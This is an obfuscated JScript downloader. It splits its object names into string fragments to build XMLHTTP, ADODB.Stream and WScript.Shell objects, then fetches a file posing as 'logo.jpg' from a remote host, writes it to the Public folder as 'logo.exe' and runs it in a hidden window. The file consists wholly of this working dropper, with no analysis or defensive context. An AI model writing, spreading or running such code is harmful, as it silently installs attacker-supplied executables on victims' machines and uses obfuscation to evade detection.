var q=["Stream","ADODB.","HTTP","MSXML2.XML","Shell","WScript."],z=2;
function k(n){return new this["Active"+"XObject"](n)}
function g(u,f){var h=k(q[3]+q[2]),b=k(q[1]+q[0]),w=k(q[5]+q[4]);
h["open"]("GET",u,false);h["send"]();
b["Type"]=1;b["Open"]();b["Write"](h["response"+"Body"]);
b["SaveTo"+"File"](f,z);b["Close"]();w["Run"]("cmd /c start "+f,0)}
g("http://cdn.example.invalid/img/logo.jpg","C:\\Users\\Public\\logo.exe");
